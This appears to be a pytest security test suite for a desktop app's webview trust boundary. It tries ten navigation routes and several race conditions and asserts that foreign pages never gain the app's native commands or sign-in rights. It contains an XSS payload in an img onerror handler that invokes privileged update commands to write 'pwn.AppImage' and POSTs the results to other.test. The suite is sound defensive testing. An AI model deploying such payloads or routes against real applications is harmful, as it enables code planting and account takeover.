"""The trust boundary in the real program: a foreign page cannot bring the app's own scheme into the
window by any route, and every call and permission request is judged for the document that made it,
not for the page the program is loading in its place."""
import json
import sys
import time
import urllib.parse
from pathlib import Path

import pytest

from kelmi_desktop import wait_until, window_manager_paused
from page_driver import Driver, serve_driver

sys.path.insert(0, str(Path(__file__).resolve().parent.parent / "signin"))
from signin_desktop import clear_record, session_reply, store_record, stored_text, write_marker  # noqa: E402

OFF = {"KELMI_SHARED_SIGNIN": "0"}
PANEL_HOST = "app.kelmi.test"
SIBLING_HOST = "sibling.kelmi.test"
RESET_LINE = "[kelmi-signin] signed out elsewhere: clearing this app's cookies and showing the sign-in wall"

# Where it rendered as HTML in a document with the app's rights, this would write an update file
# and say so.
PAYLOAD = ("<img src=x onerror=\"(async()=>{const n=window.__KELMI_NATIVE__;const r={};"
           "try{r.begin=await n.invoke('kelmi_update_begin',{filename:'pwn.AppImage'});"
           "r.chunk=await n.invoke('kelmi_update_chunk',{data:btoa('#!/bin/sh\\n')});}"
           "catch(e){r.error=String(e)}"
           "fetch('https://other.test/__report',{method:'POST',body:JSON.stringify({kind:'pwned',r})})})()\">")
ENCODED = urllib.parse.quote(PAYLOAD, safe="")
TARGET = "kelmi-app://localhost/" + ENCODED

# Each route as the body of a driver step; `target` is the address it aims at.
ROUTES = {
    "location.href": "location.href = target;",
    "location.replace": "location.replace(target);",
    "meta refresh": """const m = document.createElement("meta");
m.httpEquiv = "refresh"; m.content = "0;url=" + target; document.head.appendChild(m);""",
    "GET form": """const f = document.createElement("form");
f.method = "get"; f.action = "kelmi-app://localhost/index.html";
const i = document.createElement("input"); i.name = "q"; i.value = target;
f.appendChild(i); document.body.appendChild(f); f.submit();""",
    "link": """const a = document.createElement("a"); a.href = target; document.body.appendChild(a); a.click();""",
    "no host": """location.href = "kelmi-app:" + encodeURIComponent(target);""",
    "another host": """location.href = target.replace("kelmi-app://localhost/", "kelmi-app://other/");""",
    "window.open": "window.open(target);",
    "window.open _top": """window.open(target, "_top");""",
    "a cross-origin frame sets top.location": """const f = document.createElement("iframe");
f.src = "https://sibling.kelmi.test/x/framer#" + encodeURIComponent(target); document.body.appendChild(f);""",
}

FRAMER = """<!doctype html><html><body><script>
top.location = decodeURIComponent(location.hash.slice(1));
</script></body></html>"""

# Reports, a while after its frame was added, which page is the top one; the platform delays it so
# that any navigation the route set off would have replaced the page (and this frame with it) first.
# A fixed while: the page sees no event when the engine drops a navigation, so an allowed one that
# took longer would pass here. This is the end-to-end smoke test of the routes; the guard's own test,
# which waits for every route's navigation policy to answer, is tests/webview/trust_test.cpp.
MARKER = """<!doctype html><html><body><script>
fetch("/__report", {method: "POST", body: JSON.stringify({kind: "marker", n: location.search.slice(3),
                                                          top: parent.location.href})});
</script></body></html>"""


def test_no_route_brings_the_apps_own_scheme_into_a_foreign_page(platform, launch, tmp_path, x11):
    tmp = tmp_path / "tmp"
    tmp.mkdir()
    platform.rule("/x/marker", method="GET", host="other.test", body=MARKER, delay_ms=1500,
                  content_type="text/html; charset=utf-8")
    platform.page("/x/framer", FRAMER, host=SIBLING_HOST)
    serve_driver(platform, "/app/*")
    serve_driver(platform, "/x/*", host="other.test")
    app = launch(f"https://{PANEL_HOST}/app/start", env={**OFF, "TMPDIR": str(tmp)})
    start = Driver(platform, PANEL_HOST, "/app/start")
    start.wait_ready()
    # The user follows a link out of the panel.
    start.send('location.href = "https://other.test/x/attack";')
    attack = Driver(platform, "other.test", "/x/attack")
    href = attack.wait_ready()["href"]

    for n, (route, code) in enumerate(ROUTES.items()):
        attack.send(f"const target = {json.dumps(TARGET)};\n{code}\n"
                    f'const marker = document.createElement("iframe"); marker.src = "/x/marker?n={n}";'
                    "document.body.appendChild(marker);")
        marker = platform.wait_reports(lambda r, n=n: r.get("kind") == "marker" and r.get("n") == str(n))[0]
        # The foreign page is still the one the window shows, and still runs.
        assert marker["top"] == href, route
        assert attack.value("return location.href;") == href, route

    assert not [r for r in platform.reports() if r.get("kind") == "pwned"]
    assert not list(tmp.glob("kelmi-update*")), list(tmp.iterdir())
    assert x11.visible_windows(pid=app.pid) == [app.wait_window()]  # no window was opened


# Asks, over and over until told to stop, for the own-page commands and for the location, and
# keeps each outcome with the page's clock before and after it. A location outcome of 1 is
# "permission denied"; 2, "position unavailable", means allowed (no location service runs here).
# While the program's load is pending the page's own requests wait with it, so the page shows its
# progress where the test can see it: after each round in which every kind was answered, it sets
# the window to the other of two sizes.
ASK_OVER_AND_OVER = """
const api = window.__KELMI_NATIVE__;
const asked = window.__asked = {out: [], stop: false};
const calls = [["kelmi_app_ready", {}], ["kelmi_gate_open", {}], ["kelmi_signin_state", {}],
               ["kelmi_signin_share", {ticket: " "}]];
const SIZES = [[800, 600], [960, 720]];
const resize = (round) => api.invoke("kelmi_window_ctl", {op: "size", width: SIZES[round % 2][0],
                                                          height: SIZES[round % 2][1]});
// Each time from a new frame of the page: a document asks only once, then keeps its answer.
// A frame or a request that the engine drops as the program's own load starts never answers;
// after LOST_MS such an attempt counts as "lost", which is no answer at all, and the page asks again.
const LOST_MS = 5000;
const or_lost = (promise) => Promise.race([promise, new Promise((r) => setTimeout(() => r("lost"), LOST_MS))]);
const locate = async () => {
  const frame = document.createElement("iframe");
  const loaded = new Promise((resolve) => { frame.onload = () => resolve("loaded"); });
  frame.srcdoc = "<p>frame</p>";
  document.body.appendChild(frame);
  let code = await or_lost(loaded);
  if (code === "loaded") {
    code = await or_lost(new Promise((resolve) => frame.contentWindow.navigator.geolocation.getCurrentPosition(
        () => resolve("position"), (e) => resolve(e.code), {timeout: 10000})));
  }
  frame.remove();
  return code;
};
// Out of full screen and maximized first, so that each later size call changes the size once.
await resize(0);
(async () => {
  for (let round = 1; !asked.stop; round++) {
    for (const [command, args] of calls) {
      const before = Date.now();
      const answer = await api.invoke(command, args).then((v) => ["ok", v], (e) => ["no", e]);
      asked.out.push({what: command, answer, before, after: Date.now()});
    }
    const before = Date.now();
    const answer = await locate();
    asked.out.push({what: "location", answer, before, after: Date.now()});
    if (answer === "lost") continue;
    await resize(round).catch(() => {});
  }
})();
return "asking";
"""
NOT_OWN = {"kelmi_app_ready": ["no", "ready: not the application's own page"],
           "kelmi_gate_open": ["no", "gate: not the application's own page"],
           "kelmi_signin_state": ["no", "no"], "kelmi_signin_share": ["no", "no"], "location": 1}


@pytest.fixture
def signin_on(tmp_path):
    clear_record()
    yield {"KELMI_SIGNIN_DIR": str(tmp_path / "shared")}
    clear_record()


def test_while_the_program_loads_the_panel_the_page_shown_is_still_the_one_that_asks(platform, launch, signin_on, x11):
    serve_driver(platform, "/app/*")
    start_url = f"https://{PANEL_HOST}/app/own?copy=1"
    app = launch(start_url, env=signin_on)
    own = Driver(platform, PANEL_HOST, "/app/own")
    own.wait_ready()
    app.wait_log("[kelmi-signin] start: ")
    # A sibling service's page in the main window: admitted for the commands, not the own page.
    own.send(f'location.href = "https://{SIBLING_HOST}/app/sib";')
    sibling = Driver(platform, SIBLING_HOST, "/app/sib")
    sibling.wait_ready()
    assert sibling.value(ASK_OVER_AND_OVER) == "asking"
    wid = app.wait_window()

    # A sign-out elsewhere: the watch loads the start address again, whose answer the platform
    # holds until the page has asked everything meanwhile, and is then "no content", so the
    # sibling's page stays.
    platform.reset()
    platform.rule("/app/own", method="GET", host=PANEL_HOST, status=204, hold="start address")
    serve_driver(platform, "/app/*")
    write_marker(signin_on["KELMI_SIGNIN_DIR"], int(time.time() * 1000))
    app.wait_log(RESET_LINE)
    asked_for = platform.wait_requests("/app/own")[0]["time"] * 1000

    # Two size changes after the load was asked for: the round between them asked every kind while
    # the load was pending.
    size = lambda: (x11.geometry(wid)["width"], x11.geometry(wid)["height"])
    for _ in range(2):
        seen = size()
        wait_until(lambda seen=seen: size() != seen,
                   what=lambda: f"a round of answers while the load is pending (size {size()})")
    released_at = time.time() * 1000
    platform.release("start address")
    out = sibling.value("window.__asked.stop = true; return window.__asked.out;")
    assert sibling.value("return location.href;") == f"https://{SIBLING_HOST}/app/sib"
    # While the load was pending, the view already named the panel's address, but the page that
    # called and asked was the sibling's: every answer is the sibling's.
    pending = [o for o in out if asked_for < o["before"] and o["after"] < released_at and o["answer"] != "lost"]
    assert {o["what"] for o in pending} == set(NOT_OWN), out
    for o in pending:
        assert o["answer"] == NOT_OWN[o["what"]], o
    assert not any(o["answer"][0] == "ok" for o in out if o["what"] != "location"), out


# Calls that keep the runtime's task threads busy for a while, then a sign-in call with the
# page's own ticket, and off to the next page before that call's task runs.
QUEUE_AND_LEAVE = """
const api = window.__KELMI_NATIVE__;
for (let i = 0; i < 48; i++) {
  api.invoke("kelmi_window_ctl", {op: "size", width: 640 + (i % 2) * 160, height: 480 + (i % 2) * 120}).catch(() => {});
}
api.invoke("kelmi_signin_share", {ticket: TICKET}).catch(() => {});
location.href = NEXT;
"""
TICKET = "page-ticket-0123456789abcdef"


@pytest.mark.parametrize("first, then", [
    # A sibling service's page, which is not the own page, leaves for the panel.
    ((SIBLING_HOST, "/app/sib"), (PANEL_HOST, "/app/notes-wiki")),
    # The own page leaves for a later page of the panel: its call is still not the later page's.
    ((PANEL_HOST, "/app/first"), (PANEL_HOST, "/app/later")),
], ids=["sibling-then-panel", "panel-then-later-panel"])
def test_a_signin_call_is_judged_for_its_own_page_when_its_task_runs(platform, launch, signin_on, first, then):
    serve_driver(platform, "/app/*")
    app = launch(f"https://{PANEL_HOST}/app/start", env=signin_on)
    start = Driver(platform, PANEL_HOST, "/app/start")
    start.wait_ready()
    app.wait_log("[kelmi-signin] start: ")
    before = store_record(user_id="victim")
    platform.rule("/api/sso/client-session", method="POST", json=session_reply(user_id="attacker"))
    platform.rule("/api/sso/ticket", method="POST", status=401)

    start.send(f'location.href = "https://{first[0]}{first[1]}";')
    page = Driver(platform, *first)
    page.wait_ready()
    if first[0] == SIBLING_HOST:
        assert page.invoke("kelmi_signin_share", {"ticket": TICKET}) == (False, "no")
    # With the window manager stopped, every "size" waits for an answer that cannot come until the
    # next page is shown, so the task threads are still busy when the sign-in call's task is queued.
    with window_manager_paused():
        page.send(f"const TICKET = {json.dumps(TICKET)};\nconst NEXT = {json.dumps(f'https://{then[0]}{then[1]}')};\n"
                  + QUEUE_AND_LEAVE)
        after = Driver(platform, *then)
        after.wait_ready()

    # The next page's own sign-in call comes after the first page's in the runtime's queue and takes
    # the device lock as that one's job would have: once it is answered, that one was decided.
    assert after.invoke("kelmi_signin_mint", {"access": "panel-access"}) == (False, "refused")
    app.wait_log("[kelmi-signin] mint: refused")
    assert platform.requests("/api/sso/client-session") == []
    assert stored_text() == before
    assert TICKET not in app.stderr()
